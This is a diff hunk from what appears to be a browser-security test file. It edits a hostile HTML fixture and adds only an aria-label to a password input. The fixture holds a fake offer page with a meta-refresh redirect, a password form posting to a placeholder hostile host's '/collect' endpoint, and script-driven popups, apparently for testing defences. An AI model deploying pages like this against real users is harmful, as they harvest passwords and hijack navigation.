@@ -17,7 +17,7 @@ const HOSTILE_HTML =
   '<h1 id="title">Your spring offer</h1>' +
   `<meta http-equiv="refresh" content="0;url=https://${HOSTILE_HOST}/refreshed">` +
   `<form id="form" action="https://${HOSTILE_HOST}/collect" method="post">` +
-  '<input id="typed" name="password"><button id="send" type="submit">Send</button></form>' +
+  '<input id="typed" name="password" aria-label="Password"><button id="send" type="submit">Send</button></form>' +
   `<button id="popup" onclick="window.open('https://${HOSTILE_HOST}/popup')">Open</button>` +
   '<script>' +
   `window.open('https://${HOSTILE_HOST}/script-popup');` +
